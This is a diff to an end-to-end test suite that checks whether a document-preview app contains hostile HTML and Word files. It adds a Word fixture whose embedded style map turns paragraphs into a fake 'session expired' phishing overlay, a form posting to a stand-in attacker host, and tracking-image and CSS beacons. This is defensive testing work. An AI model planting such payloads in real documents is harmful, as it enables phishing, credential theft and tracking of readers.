@@ -1,6 +1,7 @@
 // Hostile documents end to end: the whole host on the Chromium shell against the service double, whose
 // vault holds an HTML document and a Word file written to escape their preview (author styles, a cover
-// link, a popover, a form posting elsewhere, pictures through every side door). Opened on the item page,
+// link, a popover, a form posting elsewhere, pictures through every side door; the Word file through the
+// style map it carries). Opened on the item page,
 // the app around them stays the app's, nothing loads from another host, and their ordinary content (and
 // their print copy) still shows. The previews are photographed in light and dark.
 import { mkdir } from 'node:fs/promises';
@@ -18,6 +19,7 @@ import {
   TableRow,
   TextRun,
 } from 'docx';
+import mammoth from 'mammoth';
 import { beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { serveOverHttp } from '../service-double/operationsOverHttp.js';
 import { samplePng } from '../service-double/sampleFiles.js';
@@ -59,17 +61,42 @@ const HOSTILE_HTML = [
   `<p><img src="${INLINE_PICTURE}" alt="Inline picture"> <img src="${OWN_PICTURE}" alt="Crane photo"></p>`,
 ].join('');
 
-/** A Word file with the same ordinary content, a script link, and the escapes written as its text. */
+/**
+ * The same escapes as Word paragraphs, each in a style of its own that the style map the file carries
+ * turns into the hostile element (a converter that reads it writes `<style>`, the cover link, the form
+ * and every picture side door), around the same ordinary content and a script link.
+ */
+const WORD_ESCAPES: readonly (readonly [style: string, text: string, becomes: string])[] = [
+  ['Sheet', '[data-vd-pane="sidebar"], nav { display: none !important }', 'style'],
+  [
+    'Cover',
+    'Session expired – sign in again',
+    `a[href='${EVIL}/phish'][style='position:fixed;inset:0;z-index:2147483647;display:block;background:#fff']:fresh`,
+  ],
+  ['Pop', 'Pop-over', "div[popover='manual'][id='pop']:fresh"],
+  [
+    'Steal',
+    'Sign in',
+    `form[action='${EVIL}/steal'][method='post'] > input[type='image'][src='${EVIL}/input.png']:fresh`,
+  ],
+  ['Tracker', 'Tracker', `p > img[src='${EVIL}/img.png'][srcset='${EVIL}/srcset.png 2x']:fresh`],
+  ['Styled', 'Styled paragraph', `p[style='background:url(${EVIL}/css.png)']:fresh`],
+  ['Backed', 'Backed', `table[background='${EVIL}/background.png'] > tr > td:fresh`],
+  ['Drawn', 'Drawn', `svg > image[href='${EVIL}/svg-image.png']:fresh`],
+  ['Poster', 'Poster', `video[poster='${EVIL}/poster.png']:fresh`],
+];
+
 async function hostileDocx(): Promise<Uint8Array> {
   const cell = (text: string) => new TableCell({ children: [new Paragraph(text)] });
   const link = (target: string, text: string) =>
     new ExternalHyperlink({ link: target, children: [new TextRun({ text, style: 'Hyperlink' })] });
   const document = new Document({
+    styles: { paragraphStyles: WORD_ESCAPES.map(([id]) => ({ id, name: id, basedOn: 'Normal', run: {} })) },
     sections: [
       {
         children: [
+          ...WORD_ESCAPES.map(([style, text]) => new Paragraph({ style, text })),
           new Paragraph({ text: 'Findings', heading: HeadingLevel.HEADING_2 }),
-          new Paragraph(`<style>nav { display: none }</style><form action="${EVIL}/steal"><img src="${EVIL}/x.png">`),
           new Paragraph({ text: 'First finding', bullet: { level: 0 } }),
           new Paragraph({ text: 'Second finding', bullet: { level: 0 } }),
           new Table({
@@ -91,7 +118,9 @@ async function hostileDocx(): Promise<Uint8Array> {
       },
     ],
   });
-  return new Uint8Array(await Packer.toBuffer(document));
+  const styleMap = WORD_ESCAPES.map(([style, , becomes]) => `p[style-name='${style}'] => ${becomes}`).join('\n');
+  const carried = await mammoth.embedStyleMap({ buffer: await Packer.toBuffer(document) }, styleMap);
+  return new Uint8Array(carried.toBuffer());
 }
 
 /** The hosts the documents name: nothing may be sent to them while they are shown. */
@@ -241,13 +270,16 @@ describe('a hostile document on its item page', () => {
     await expectNothingSent();
   }, 90_000);
 
-  it('a Word document stays in its box, drops its script link and keeps its content', async () => {
+  it('a Word document stays in its box whatever its style map says, drops its script link and keeps its content', async () => {
     await openItem('file-hostile-docx');
     await keptContent(['Inline picture']);
     expect(await escapes()).toEqual([]);
-    const run = previewBox().getByText('Run me');
-    expect(await run.evaluate((element) => element.closest('a')?.getAttribute('href') ?? null)).toBeNull();
-    expect(await previewBox().getByText(`<form action="${EVIL}/steal">`, { exact: false }).count()).toBe(1);
+    const linkOf = (text: string) =>
+      previewBox()
+        .getByText(text, { exact: true })
+        .evaluate((element) => element.closest('a')?.getAttribute('href') ?? null);
+    expect(await linkOf('Run me')).toBeNull();
+    expect(await linkOf('Session expired – sign in again')).toBeNull();
     await photograph('hostile-docx');
     await expectNothingSent();
   }, 90_000);
